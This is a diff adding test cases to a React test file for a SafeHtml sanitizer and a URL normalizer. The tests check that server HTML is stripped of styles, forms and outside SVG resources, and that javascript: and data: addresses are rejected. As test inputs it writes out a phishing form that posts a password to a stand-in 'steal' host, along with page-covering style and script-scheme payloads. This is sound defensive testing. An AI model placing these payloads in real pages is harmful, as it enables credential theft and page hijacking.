@@ -35,6 +35,42 @@ describe('SafeHtml', () => {
     expect(screen.getByTestId('html').querySelector('img')?.getAttribute('onerror')).toBeNull();
   });
 
+  it.each([
+    ['a style element', '<style>#root{display:none}</style>', 'style'],
+    ['an svg style element', '<svg><style>circle{fill:red}</style><circle r="1"></circle></svg>', 'style'],
+    ['a style attribute', '<div style="position:fixed;inset:0;z-index:9999">cover</div>', '[style]'],
+    [
+      'a form that posts a password elsewhere',
+      '<form action="https://outside.example/steal" method="post"><input type="password" name="pw"><button>Log in</button></form>',
+      'form, input, button, [action]',
+    ],
+    ['other form controls', '<select><option>a</option></select><textarea>t</textarea><fieldset></fieldset>', 'select, option, textarea, fieldset'],
+    ['an outside resource in svg paint', '<svg><rect width="1" height="1" fill="url(https://outside.example/p.svg#x)"></rect></svg>', '[fill]'],
+    ['an escaped outside resource', '<svg><rect width="1" height="1" filter="u\\rl(https://outside.example/f.svg#x)"></rect></svg>', '[filter]'],
+  ])('drops %s, so server HTML cannot restyle, cover or post from the app', async (_label, payload, dropped) => {
+    render(<SafeHtml data-testid="html" html={`<p>Server text</p>${payload}`} />);
+    expect(await screen.findByText('Server text')).toBeInTheDocument();
+    expect(screen.getByTestId('html').querySelectorAll(dropped)).toHaveLength(0);
+  });
+
+  it('keeps svg paint of its own and addresses that merely contain "image("', async () => {
+    const { container } = render(
+      <SafeHtml html={'<svg><rect width="1" height="1" fill="#0a0"></rect></svg><img alt="shot" src="https://cdn.example/image(1).png"><p>Server text</p>'} />,
+    );
+    expect(await screen.findByText('Server text')).toBeInTheDocument();
+    expect(container.querySelector('rect')).toHaveAttribute('fill', '#0a0');
+    expect(screen.getByAltText('shot')).toHaveAttribute('src', 'https://cdn.example/image(1).png');
+  });
+
+  it('opens every link of server HTML in a new tab without a handle on the app', async () => {
+    render(<SafeHtml html={'<a href="https://orlune.app/news">news</a><a href="/faq" target="_self">faq</a><a>no address</a>'} />);
+    for (const name of ['news', 'faq']) {
+      const link = await screen.findByText(name);
+      expect(link).toHaveAttribute('target', '_blank');
+      expect(link).toHaveAttribute('rel', 'noopener noreferrer');
+    }
+  });
+
   it('draws nothing for a missing message', () => {
     render(<SafeHtml data-testid="html" html={undefined} />);
     expect(screen.getByTestId('html')).toBeEmptyDOMElement();
@@ -45,6 +81,9 @@ describe('server-given addresses', () => {
   it.each([
     ['https://chat.example.com/room?x=1', 'https://chat.example.com/room?x=1'],
     [' http://chat.example.com ', 'http://chat.example.com/'],
+    ['HTTPS://chat.example/support', 'https://chat.example/support'],
+    ['Http://chat.example/support', 'http://chat.example/support'],
+    ['JavaScript:alert(1)', undefined],
     ['javascript:alert(1)//http', undefined],
     ['data:text/html,http', undefined],
     ['//evil.example.com/http', undefined],
